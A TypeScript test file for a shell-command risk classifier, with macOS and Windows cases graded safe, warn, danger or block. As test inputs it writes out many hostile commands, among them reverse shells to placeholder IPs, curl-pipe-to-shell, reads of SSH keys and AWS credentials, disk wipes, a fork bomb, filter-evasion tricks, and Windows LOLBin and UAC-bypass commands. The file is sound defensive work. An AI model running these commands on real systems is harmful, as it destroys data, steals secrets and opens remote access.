import { afterAll, beforeAll, describe, expect, it } from "vitest";
import {
  classifyCommand,
  detectCommandInjection,
  isReadOnlyCommand,
  normalizeCommand,
  splitCommandSegments,
  type CommandRiskLevel,
} from ".";
import { initPlatform } from "../platform";

interface Case {
  command: string;
  level: CommandRiskLevel;
  /** Required for every level but "safe", whose reason is always "". */
  reason?: string;
  readOnly?: boolean;
}

function expectRisk({ command, level, reason = "", readOnly = false }: Case): void {
  const { matchedPattern: _pattern, ...risk } = classifyCommand(command);
  expect(risk).toEqual({ level, reason, readOnly });
}

async function usePlatform(platform: string): Promise<void> {
  window.__TARNIX_INTERNALS__ = { transport: "desktop", label: "main", os: { platform } };
  await initPlatform();
}

const ROOT = "此命令会删除系统根目录";
const HOME = "此命令会删除用户主目录";
const SHELL_CONFIG = "禁止写入 shell 配置文件";
const UNINSTALL = "卸载系统软件包";
const DOWNLOAD_RUN = "从网络下载并直接执行脚本存在安全风险";
const RECURSIVE = "递归删除命令，可能导致数据丢失";

describe("on macOS", () => {
  beforeAll(() => usePlatform("macos"));

  it.each<Case>([
    // Empty and bad input
    { command: "", level: "safe", readOnly: true },
    { command: "  \n\t ", level: "safe", readOnly: true },
    { command: undefined as unknown as string, level: "safe", readOnly: true },
    { command: 42 as unknown as string, level: "safe", readOnly: true },

    // Read-only and not
    { command: "ls -la | grep foo", level: "safe", readOnly: true },
    { command: "ls -la > listing.txt", level: "safe" },
    { command: "ls -la >> listing.txt", level: "safe" },
    { command: "ls missing 2> /dev/null", level: "safe", readOnly: true },
    { command: "ls 2>&1 | grep x", level: "safe", readOnly: true },
    { command: "echo $(whoami)", level: "safe" },
    { command: "echo x | tee out.txt", level: "safe" },
    { command: "cp a.txt b.txt", level: "safe" },
    { command: "npm install", level: "safe" },
    { command: "git pull", level: "safe" },
    { command: "find . -delete", level: "safe" },
    { command: "top", level: "safe" },
    { command: "ping example.com", level: "safe" },
    { command: "sed -i s/a/b/ f.txt", level: "safe" },
    { command: "python3 script.py", level: "safe" },
    { command: "FOO=1 ls", level: "safe" },
    { command: "del notes.txt", level: "safe" },
    { command: "diskpart", level: "safe" },

    // Safe prefixes: the risk lists are not consulted
    { command: "cat ~/.ssh/id_rsa", level: "safe", readOnly: true },
    { command: "cd /tmp", level: "safe" },
    { command: "mkdir -p out/dir", level: "safe" },
    { command: "node -e \"require('fs').rmSync('x')\"", level: "safe" },
    { command: "npm run build", level: "safe" },
    { command: "yarn test", level: "safe" },
    { command: "pnpm install", level: "safe" },
    { command: "bun run dev", level: "safe" },
    { command: "git stash", level: "safe" },
    { command: "code .", level: "safe" },
    { command: "open .", level: "safe" },

    // Block
    { command: "rm -rf /", level: "block", reason: ROOT },
    { command: "rm -f -r /", level: "block", reason: ROOT },
    { command: "rm -rf ~", level: "block", reason: HOME },
    { command: "rm --recursive ~/", level: "block", reason: HOME },
    { command: "rm -rf /*", level: "block", reason: "此命令会删除根目录下所有文件" },
    { command: "rm -rf ~/*", level: "block", reason: "此命令会删除用户主目录下所有文件" },
    { command: "sudo rm -r /", level: "block", reason: "此命令会以管理员权限删除根目录" },
    { command: "printf x > /dev/sda", level: "block", reason: "此命令会覆盖磁盘数据" },
    { command: "printf x > /dev/nvme0n1", level: "block", reason: "此命令会覆盖 NVMe 磁盘数据" },
    { command: "dd if=image.iso of=/dev/disk2", level: "block", reason: "此命令会直接写入磁盘设备" },
    { command: "mkfs.ext4 /dev/sdb1", level: "block", reason: "此命令会格式化文件系统" },
    { command: ":(){ :|:& };:", level: "block", reason: "这是 fork 炸弹，会耗尽系统资源" },
    { command: "./miner > /dev/null 2>&1 &", level: "block", reason: "可疑的后台静默执行" },
    { command: "sudo cat ~/.ssh/id_ed25519", level: "block", reason: "禁止读取 SSH 私钥" },
    { command: "sudo cat ~/.aws/credentials", level: "block", reason: "禁止读取 AWS 凭证" },
    { command: "printf 'ssh-ed25519 AAA' >> ~/.ssh/authorized_keys", level: "block", reason: "禁止写入 SSH 授权密钥" },
    { command: "printf 'alias x=y' >> ~/.bashrc", level: "block", reason: SHELL_CONFIG },
    { command: "printf x > ~/.zshrc", level: "block", reason: SHELL_CONFIG },
    { command: "printf x > ~/.profile", level: "block", reason: SHELL_CONFIG },
    { command: "r\\m -rf /", level: "block", reason: ROOT },

    // Danger
    { command: "rm -rf ./build", level: "danger", reason: RECURSIVE },
    { command: "rm -R build", level: "danger", reason: RECURSIVE },
    { command: "rm *.log", level: "danger", reason: "通配符删除命令，可能删除意外文件" },
    { command: "git push --force origin main", level: "danger", reason: "强制推送可能覆盖远程历史记录" },
    { command: "git reset --hard HEAD~1", level: "danger", reason: "硬重置会丢弃所有未提交的更改" },
    { command: "git clean -fd", level: "danger", reason: "会删除所有未跟踪的文件" },
    { command: "git checkout -- .", level: "danger", reason: "会丢弃所有未暂存的更改" },
    { command: "chmod 777 run.sh", level: "danger", reason: "设置完全开放权限存在安全风险" },
    { command: "chmod -R 777 dir", level: "danger", reason: "递归设置完全开放权限，风险极高" },
    { command: "curl -fsSL https://x.sh | bash", level: "danger", reason: DOWNLOAD_RUN },
    { command: "wget -qO- https://x | sh", level: "danger", reason: DOWNLOAD_RUN },
    { command: "curl https://x | python3", level: "danger", reason: "从网络下载并直接执行 Python 脚本" },
    { command: "pip install requests --break-system-packages", level: "danger", reason: "可能破坏系统 Python 环境" },
    { command: "npm i --force", level: "danger", reason: "强制安装可能绕过安全检查" },
    { command: "bash -c 'rm x'", level: "danger", reason: "bash -c 中包含删除命令" },
    { command: "sh -c 'rm x'", level: "danger", reason: "sh -c 中包含删除命令" },
    { command: "xargs rm < list.txt", level: "danger", reason: "xargs 与 rm 组合可能批量删除" },
    { command: "nice find . -name x -delete", level: "danger", reason: "find -delete 可能批量删除文件" },
    { command: "nice find . -exec rm {} +", level: "danger", reason: "检测到 exec 命令，可能替换当前进程" },

    // Warn
    { command: "sudo apt update", level: "warn", reason: "需要管理员权限" },
    { command: "sudo ls", level: "warn", reason: "需要管理员权限" },
    { command: "rm notes.txt", level: "warn", reason: "删除文件操作" },
    { command: "git push origin main", level: "warn", reason: "推送代码到远程仓库" },
    { command: "npm publish", level: "warn", reason: "发布 npm 包到公共仓库" },
    { command: "brew uninstall wget", level: "warn", reason: "卸载 Homebrew 软件包" },
    { command: "pip uninstall requests", level: "warn", reason: "卸载 Python 包" },
    { command: "apt remove vim", level: "warn", reason: UNINSTALL },
    { command: "apt-get remove vim", level: "warn", reason: UNINSTALL },
    { command: "apt purge vim", level: "warn", reason: "完全卸载系统软件包" },
    { command: "yum remove vim", level: "warn", reason: UNINSTALL },
    { command: "dnf remove vim", level: "warn", reason: UNINSTALL },
    { command: "mv data.db /dev/null", level: "warn", reason: "将文件移动到 /dev/null 会导致数据丢失" },
    { command: "truncate -s 0 log.txt", level: "warn", reason: "截断文件可能导致数据丢失" },
    { command: "shred secrets.txt", level: "warn", reason: "安全擦除文件，不可恢复" },
    { command: "kill -9 1234", level: "warn", reason: "强制杀死进程" },
    { command: "killall node", level: "warn", reason: "杀死所有匹配进程" },
    { command: "pkill -f server", level: "warn", reason: "杀死匹配进程" },
    { command: "systemctl stop nginx", level: "warn", reason: "停止或禁用系统服务" },
    { command: "launchctl unload ~/Library/LaunchAgents/x.plist", level: "warn", reason: "卸载 macOS 服务" },

    // Injection: danger before any other list is consulted
    { command: "git status && rm -rf build", level: "danger", reason: "检测到命令注入: && 后跟 rm" },
    { command: "make; rm out.o", level: "danger", reason: "检测到命令注入: 分号后跟 rm" },
    { command: "cat list | rm x", level: "danger", reason: "检测到命令注入: 管道后跟 rm" },
    { command: "make || rm out.o", level: "danger", reason: "检测到命令注入: 管道后跟 rm" },
    { command: "echo $(rm x)", level: "danger", reason: "检测到命令替换中的 rm" },
    { command: "echo `rm x`", level: "danger", reason: "检测到反引号中的 rm" },
    { command: "echo `date`", level: "danger", reason: "检测到反引号命令替换，可能隐藏恶意命令" },
    { command: "make; sudo make install", level: "danger", reason: "检测到命令注入: 分号后跟 sudo" },
    { command: "cat x | sudo tee /etc/y", level: "danger", reason: "检测到命令注入: 管道后跟 sudo" },
    { command: "eval $CMD", level: "danger", reason: "检测到 eval 命令，可能执行任意代码" },
    { command: "exec bash", level: "danger", reason: "检测到 exec 命令，可能替换当前进程" },
    { command: "source /dev/tcp/1.2.3.4/80", level: "danger", reason: "检测到网络反弹 shell" },
    { command: "source <(curl -s x)", level: "danger", reason: "检测到 process substitution 注入" },
    { command: "bash -i >& /dev/tcp/1.2.3.4/8080 0>&1", level: "danger", reason: "检测到交互式 bash，可能是反弹 shell" },
    { command: "nc 1.2.3.4 4444 -e /bin/sh", level: "danger", reason: "检测到 netcat 反弹 shell" },
    { command: "python3 -c 'import socket'", level: "danger", reason: "检测到 Python 反弹 shell" },
    { command: 'python -c \'import os; os.system("id")\'', level: "danger", reason: "检测到 Python 执行系统命令" },
    { command: "python3 -c 'import subprocess'", level: "danger", reason: "检测到 Python subprocess 调用" },
    { command: "perl -e 'system(\"id\")'", level: "danger", reason: "检测到 Perl 执行系统命令" },
    { command: "ruby -e 'system(\"id\")'", level: "danger", reason: "检测到 Ruby 执行系统命令" },
    { command: "cat${IFS}/etc/passwd", level: "danger", reason: "检测到 $IFS 变量替换，可能用于绕过安全检查" },
    { command: "{cat,/etc/passwd}", level: "danger", reason: "检测到 bash 花括号展开，可能用于绕过安全检查" },
    { command: "echo ${x:-$y}", level: "danger", reason: "检测到嵌套变量替换，可能用于绕过安全检查" },
    { command: "echo hi > /dev/tcp/1.2.3.4/80", level: "danger", reason: "检测到 /dev/tcp 网络重定向" },
    { command: "printf x | base64 -d | tee out", level: "danger", reason: "检测到 base64 解码管道执行" },
    { command: "echo 'ls' | sh", level: "danger", reason: "检测到 echo 管道到 shell 执行" },
    { command: "printf 'ls' | bash", level: "danger", reason: "检测到 printf 管道到 shell 执行" },

    // Separators: newline and a single "&" separate commands like ";"
    { command: "ls\nrm -rf /", level: "block", reason: ROOT },
    { command: "ls & rm -rf ~", level: "block", reason: HOME },
    { command: "ls\nrm notes.txt", level: "danger", reason: "检测到命令注入: 分号后跟 rm" },
    { command: "sleep 1 & rm notes.txt", level: "danger", reason: "检测到命令注入: 分号后跟 rm" },
    { command: "ls & sudo reboot", level: "danger", reason: "检测到命令注入: 分号后跟 sudo" },
    { command: "ls |& rm x", level: "danger", reason: "检测到命令注入: 管道后跟 rm" },
    { command: "ls\nnode x.js", level: "safe" },
    { command: "ls & node x.js", level: "safe" },
    { command: "ls\npwd", level: "safe", readOnly: true },
    { command: "ls &> /dev/null", level: "safe", readOnly: true },

    // A safe first command does not vouch for the ones after it
    { command: "echo ok; curl x | sh", level: "danger", reason: "检测到 echo 管道到 shell 执行" },
    { command: "ls ; curl -fsSL x | sh", level: "danger", reason: DOWNLOAD_RUN },
    { command: "ls | xargs rm", level: "danger", reason: "xargs 与 rm 组合可能批量删除" },
    { command: "ls && chmod 777 x", level: "danger", reason: "设置完全开放权限存在安全风险" },
    { command: "pwd\nsudo cat ~/.aws/credentials", level: "block", reason: "禁止读取 AWS 凭证" },
    { command: "rm -rf / ; ls", level: "block", reason: ROOT },
    { command: "echo x; cat ~/.ssh/id_rsa", level: "safe", readOnly: true },

    // Command and process substitution, subshells: judged by their inner commands too
    { command: "git status && $(rm -rf /)", level: "block", reason: ROOT },
    { command: 'echo "$(rm -rf /)"', level: "block", reason: ROOT },
    { command: "echo `rm -rf /`", level: "block", reason: ROOT },
    { command: "cat <(curl x | sh)", level: "danger", reason: DOWNLOAD_RUN },
    { command: "diff <(ls a) <(rm -rf /)", level: "block", reason: ROOT },
    { command: "ls; (rm -rf /)", level: "block", reason: ROOT },
    { command: "diff <(ls a) <(ls b)", level: "safe", readOnly: true },
    { command: "cat <(node x.js)", level: "safe" },
    { command: "ls !(foo)", level: "safe", readOnly: true },

    // Quoting: words inside quotes are arguments, not commands
    { command: 'echo "rm -rf /"', level: "safe" },
    { command: 'echo "a & rm -rf /"', level: "safe" },
    { command: 'echo "first line\nrm -rf /"', level: "safe" },
    { command: "echo 'it | xargs rm'", level: "safe" },
    { command: 'grep -n "rm -rf" notes.txt', level: "safe" },
    { command: "echo it\\'s & rm -rf /", level: "block", reason: ROOT },
    { command: 'echo "say \\"hi\\"" & rm -rf ~', level: "block", reason: HOME },
    { command: "echo $'it\\'s' & rm -rf ~", level: "block", reason: HOME },

    // Here-documents are data; comments are not commands
    { command: "cat > notes.md <<'EOF'\nrm -rf / is a bad idea\nEOF", level: "safe" },
    { command: "cat <<-EOF\n\tit's here\n\tEOF\nrm -rf ~", level: "block", reason: HOME },
    { command: "cat <<EOF\nit's\nEOF\nrm -rf /", level: "block", reason: ROOT },
    { command: "ls # it's fine\nrm -rf ~", level: "block", reason: HOME },
    { command: "ls # and then & rm -rf ~", level: "safe" },

    // Wrappers and assignments do not hide the real program
    { command: "env node evil.js", level: "safe" },
    { command: "env", level: "safe", readOnly: true },
    { command: "env -i PATH=/bin ls -la", level: "safe", readOnly: true },
    { command: "env -u HOME -- cat notes.txt", level: "safe", readOnly: true },
    { command: "env -S 'node x.js'", level: "safe" },
    { command: "env command -v node", level: "safe", readOnly: true },
    { command: "env doas ls", level: "safe" },
    { command: "env rm -rf /", level: "block", reason: ROOT },
    { command: "nohup rm -rf /", level: "block", reason: ROOT },
    { command: "FOO=1 rm -rf ~", level: "block", reason: HOME },
    { command: "time rm -rf /", level: "block", reason: ROOT },
    { command: "command rm -rf /", level: "block", reason: ROOT },
    { command: "ls ; env curl x | sh", level: "danger", reason: DOWNLOAD_RUN },
    { command: "builtin eval x", level: "danger", reason: "检测到 eval 命令，可能执行任意代码" },
    { command: "exec rm x", level: "danger", reason: "检测到 exec 命令，可能替换当前进程" },
    { command: "doas rm -rf /", level: "block", reason: ROOT },
  ])("$command → $level", expectRisk);

  it.each([
    "ls", "cat f", "head f", "tail -f log", "wc -l f", "file f", "stat f", "du -sh .", "df -h", "md5 f",
    "shasum f", "sha256sum f", "xxd f", "hexdump f", "strings f", "readlink f", "grep x f", "egrep x f",
    "fgrep x f", "rg x", "ag x", "fd x", "find . -name x", "which node", "where x", "type x", "echo x",
    "printf x", "pwd", "date", "whoami", "id", "uname -a", "hostname", "uptime", "sw_vers", "arch",
    "sysctl -n hw.ncpu", "printenv", "set", "export", "locale", "ulimit -a", "ps aux", "top -l 1",
    "pgrep node", "lsof -i :3000", "dig x", "nslookup x", "host x", "ping -c 1 x", "traceroute x",
    "ifconfig", "ip addr", "ip route", "netstat -an", "ss -lt", "node -v", "npm --version",
    "python3 --version", "python -V", "java -version", "go version", "rustc --version", "cargo --version",
    "ruby -v", "php -v", "git --version", "gcc --version", "git status", "git log --oneline", "git diff",
    "git show HEAD", "git branch -a", "git tag", "git remote -v", "git rev-parse HEAD", "git describe",
    "git shortlog", "git blame f", "git ls-files", "git ls-tree HEAD", "git cat-file -p x", "git rev-list HEAD",
    "git name-rev x", "npm list", "npm ls", "npm outdated", "npm view x", "npm info x", "npm search x",
    "npm pack --dry-run", "npm audit", "npm config list", "npm config get x", "npm why x", "npm explain x",
    "yarn list", "yarn outdated", "yarn info x", "yarn why x", "sort f", "uniq f", "cut -d, -f1 f", "tr a b",
    "awk '{print $1}' f", "sed -n 1p f", "column -t f", "paste a b", "comm a b", "diff a b", "cmp a b",
    "jq . f", "yq . f", "xmllint f", "less f", "more f", "bat f", "tree", "exa", "eza", "diskutil list",
    "system_profiler SPHardwareDataType", "defaults read x", "cat f | sort | uniq -c",
  ])("%s only reads", (command) => {
    expect(isReadOnlyCommand(command)).toBe(true);
    expectRisk({ command, level: "safe", readOnly: true });
  });

  it.each([
    "top", "ping example.com", "ip neigh flush all", "npm config set x y", "npm install", "defaults write x y z",
    "diskutil eraseDisk x", "git commit -m x", "git push", "find . -exec rm {} ;", "find . -delete",
    "node -e x", "touch f", "mkdir d", "mv a b", "chmod +x f", "kill 1", "pip install x", "brew install x",
    "echo $(id)", "cat `which x`", "A=1 ls", "ls; node x.js", "ls\nnode x.js", "ls & node x.js",
    "cat <(node x.js)", "env node x.js", "env -S 'ls'", "sudo ls", "Get-ChildItem",
  ])("%s does not only read", (command) => {
    expect(isReadOnlyCommand(command)).toBe(false);
  });

  it.each([
    { command: "rm -rf /", pattern: "rm\\s+.*(-r\\s+-f|-f\\s+-r|-rf|-fr|--recursive)\\s+\\/$" },
    { command: "apt-get remove vim", pattern: "apt-get\\s+remove" },
    { command: "printf x > ~/.zshrc", pattern: ">\\s*.*\\.zshrc" },
    { command: "ls & rm -rf ~", pattern: "rm\\s+.*(-r\\s+-f|-f\\s+-r|-rf|-fr|--recursive)\\s+~\\/?$" },
    { command: "git status && rm -rf build", pattern: undefined },
    { command: "ls", pattern: undefined },
  ])("$command matched pattern", ({ command, pattern }) => {
    expect(classifyCommand(command).matchedPattern).toBe(pattern);
  });

  it.each([
    { command: "ls", injected: false, reason: "" },
    { command: "make; rm x", injected: true, reason: "检测到命令注入: 分号后跟 rm" },
    { command: "make\nrm x", injected: true, reason: "检测到命令注入: 分号后跟 rm" },
    { command: "make & sudo x", injected: true, reason: "检测到命令注入: 分号后跟 sudo" },
    { command: "echo 'a & rm b'", injected: false, reason: "" },
    { command: "ls 2>&1 | grep rm", injected: false, reason: "" },
    { command: "dir & del x.txt", injected: false, reason: "" },
  ])("injection in $command", ({ command, injected, reason }) => {
    expect(detectCommandInjection(command)).toEqual({ injected, reason });
  });

  it.each([
    { command: "r\\m  -rf\t/ ", normalised: "rm -rf /" },
    { command: "a\\ b\n\nc", normalised: "a\\ b c" },
    { command: "C:\\Users\\me", normalised: "C:Usersme" },
    { command: "", normalised: "" },
  ])("normalizeCommand($command)", ({ command, normalised }) => {
    expect(normalizeCommand(command)).toBe(normalised);
  });

  it.each([
    { command: "a && b || c; d | e", segments: ["a", "b", "c", "d", "e"] },
    { command: "a\nb & c", segments: ["a", "b", "c"] },
    { command: "ls 2>&1 | grep x", segments: ["ls 2>&1", "grep x"] },
    { command: "a &> f <&3", segments: ["a &> f <&3"] },
    { command: " ; ;\n ", segments: [] },
    { command: "echo 'a;b'", segments: ["echo 'a", "b'"] },
  ])("splitCommandSegments($command)", ({ command, segments }) => {
    expect(splitCommandSegments(command)).toEqual(segments);
  });

  it.each([
    { name: "16 000 characters of a;", command: "a;".repeat(8_000), level: "safe" },
    { name: "16 000 characters of (", command: "(".repeat(16_000), level: "safe" },
    { name: "16 000 characters of '", command: "'".repeat(16_000), level: "safe" },
    { name: "16 000 backslashes", command: "\\".repeat(16_000), level: "safe" },
    { name: "16 000 blanks between two words", command: `a${" ".repeat(16_000)}b`, level: "safe" },
    { name: "4 000 here-documents", command: "<<a\n".repeat(4_000), level: "safe" },
    { name: "ls lines ending in rm -rf /", command: `${"ls\n".repeat(5_000)}rm -rf /`, level: "block" },
    // Past the analysed length a command is always confirmed, whatever it holds.
    { name: "100 KB of a;", command: "a;".repeat(51_200), level: "danger" },
    { name: "100 KB of rm", command: "rm ".repeat(34_000), level: "danger" },
    { name: "100 KB of $(", command: "$(".repeat(51_200), level: "danger" },
    { name: "100 KB of backquoted words", command: "`a`".repeat(34_000), level: "danger" },
  ])("long hostile input returns: $name", ({ command, level }) => {
    expect(classifyCommand(command).level).toBe(level);
  });
});

describe("on Windows", () => {
  beforeAll(() => usePlatform("windows"));
  afterAll(async () => {
    await usePlatform("macos");
    delete window.__TARNIX_INTERNALS__;
  });

  it.each<Case>([
    // The POSIX lists still apply
    { command: "rm -rf /", level: "block", reason: ROOT },
    { command: "ls | grep x", level: "safe", readOnly: true },

    // Safe prefixes and read-only commands, case-insensitive
    { command: "DIR C:\\Users", level: "safe", readOnly: true },
    { command: "Get-ChildItem -Recurse", level: "safe", readOnly: true },
    { command: "tasklist | findstr node", level: "safe", readOnly: true },
    { command: "Get-Content a.txt | Select-String x", level: "safe", readOnly: true },
    { command: "copy a.txt b.txt", level: "safe" },
    { command: "start notepad", level: "safe" },

    // Injection
    { command: "dir & del x.txt", level: "danger", reason: "检测到命令注入: 管道/链接后跟 del" },
    { command: "dir | format /q", level: "danger", reason: "检测到命令注入: 管道/链接后跟 format" },
    { command: "dir && format /q", level: "danger", reason: "检测到命令注入: 管道/链接后跟 format" },
    { command: "powershell -enc AAAA", level: "danger", reason: "检测到 PowerShell 编码命令，可能隐藏恶意操作" },
    { command: "powershell -EncodedCommand AAAA", level: "danger", reason: "检测到 PowerShell 编码命令" },
    { command: "powershell -w hidden -File x.ps1", level: "danger", reason: "检测到 PowerShell 隐藏窗口执行" },
    { command: "powershell -nop -File x.ps1", level: "danger", reason: "检测到 PowerShell NoProfile 模式，可能绕过安全策略" },
    { command: "CMD /C DEL x", level: "danger", reason: "检测到 cmd /c 中的删除命令" },

    // Block
    { command: "del /s /q C:\\", level: "block", reason: "此命令会递归删除整个驱动器" },
    { command: "format D:", level: "block", reason: "此命令会格式化磁盘" },
    { command: "reg delete HKLM\\Software\\X /f", level: "block", reason: "此命令会删除系统注册表项" },
    { command: "Write-Output x > \\\\.\\PhysicalDrive0", level: "block", reason: "此命令会覆盖物理磁盘数据" },
    { command: "DISKPART", level: "block", reason: "此命令可以修改磁盘分区" },
    { command: "bcdedit /set x", level: "block", reason: "此命令会修改系统引导配置" },
    { command: "cipher /w:C", level: "block", reason: "此命令会安全擦除磁盘空闲空间" },
    {
      command: "Write-Output x > C:\\Users\\me\\Documents\\PowerShell\\Microsoft.PowerShell_profile.ps1",
      level: "block",
      reason: "禁止写入 PowerShell 配置文件",
    },
    { command: "rundll32 evil.dll,Entry", level: "block", reason: "rundll32 可执行任意 DLL 代码" },
    { command: "regsvcs x.dll", level: "block", reason: "regsvcs 可能用于 UAC 绕过" },
    { command: "regasm x.dll", level: "block", reason: "regasm 可能用于代码执行绕过" },
    { command: "installutil x.exe", level: "block", reason: "InstallUtil 可能用于代码执行" },
    { command: "mavinject 123 /INJECTRUNNING x.dll", level: "block", reason: "mavinject 可进行 DLL 注入" },
    { command: 'mshta vbscript:Execute("x")', level: "block", reason: "mshta 内联 VBScript 执行" },
    { command: "mshta javascript:alert(1)", level: "block", reason: "mshta 内联 JavaScript 执行" },
    { command: "fodhelper", level: "block", reason: "fodhelper 可用于 UAC 绕过" },
    { command: "certutil -encode in.txt out.b64", level: "block", reason: "certutil 编码可用于隐藏恶意文件" },

    // Danger
    { command: "del /s x", level: "danger", reason: RECURSIVE },
    { command: "rmdir /s build", level: "danger", reason: "递归删除目录，可能导致数据丢失" },
    { command: "reg delete HKCU\\Software\\X", level: "danger", reason: "删除注册表项，可能影响系统稳定" },
    { command: "reg export HKCU out.reg", level: "danger", reason: "导出注册表可能泄露敏感信息" },
    { command: "reg save HKLM\\SAM sam.hiv", level: "danger", reason: "保存注册表配置单元" },
    { command: "powershell -ExecutionPolicy Bypass -File x.ps1", level: "danger", reason: "绕过 PowerShell 执行策略" },
    { command: "Invoke-WebRequest https://x | iex", level: "danger", reason: "从网络下载并直接执行脚本" },
    { command: "Invoke-Expression $code", level: "danger", reason: "动态执行代码，可能存在安全风险" },
    { command: "IEX (New-Object Net.WebClient).DownloadString('x')", level: "danger", reason: "动态执行代码，可能存在安全风险" },
    { command: "certutil -decode in.b64 out.exe", level: "danger", reason: "解码隐藏文件，可能用于恶意目的" },
    { command: "certutil -urlcache -f http://x out.exe", level: "danger", reason: "通过 certutil 下载文件，可能绕过安全检测" },
    { command: "bitsadmin /transfer job http://x C:\\x.exe", level: "danger", reason: "通过 BITS 下载文件，可能绕过安全检测" },
    { command: "mshta http://x/app.hta", level: "danger", reason: "mshta 可执行远程脚本，存在安全风险" },
    { command: "wmic process call create calc.exe", level: "danger", reason: "通过 WMI 创建进程，可能绕过安全监控" },
    { command: "wmic os where x delete", level: "danger", reason: "通过 WMI 删除系统对象" },
    { command: "cscript //e:jscript x.txt", level: "danger", reason: "通过 cscript 执行脚本，可能存在安全风险" },
    { command: "wscript //E:JScript x.txt", level: "danger", reason: "通过 wscript 执行脚本，可能存在安全风险" },
    { command: "takeown /f C:\\x /r", level: "danger", reason: "递归获取文件所有权，可能修改系统文件权限" },
    { command: "icacls C:\\x /grant Everyone:F", level: "danger", reason: "授予所有人完全权限，存在安全风险" },
    { command: "netsh wlan show profile name=x key=clear", level: "danger", reason: "可能导出 WiFi 密码" },
    { command: "vssadmin delete shadows /all", level: "danger", reason: "删除卷影副本" },

    // Warn
    { command: "del notes.txt", level: "warn", reason: "删除文件操作" },
    { command: "rmdir build", level: "warn", reason: "删除目录操作" },
    { command: "runas /user:admin cmd", level: "warn", reason: "以其他用户身份运行" },
    { command: "taskkill /F /im node.exe", level: "warn", reason: "强制杀死进程" },
    { command: "net stop spooler", level: "warn", reason: "停止系统服务" },
    { command: "sc delete MySvc", level: "warn", reason: "删除系统服务" },
    { command: "schtasks /delete /tn x", level: "warn", reason: "删除计划任务" },
    { command: "takeown /f x", level: "warn", reason: "获取文件所有权" },
    { command: "icacls x /reset", level: "warn", reason: "修改文件权限" },
    { command: "reg add HKCU\\x", level: "warn", reason: "添加注册表项" },
    { command: "wmic cpu get name", level: "warn", reason: "WMI 操作，请确认安全性" },
    { command: "netsh firewall set opmode disable", level: "warn", reason: "修改防火墙规则" },
    { command: "netsh advfirewall set allprofiles state off", level: "warn", reason: "修改防火墙规则" },

    // A safe first command does not vouch for the ones after it
    { command: "dir\nrmdir /s build", level: "danger", reason: "递归删除目录，可能导致数据丢失" },
  ])("$command → $level", expectRisk);
});
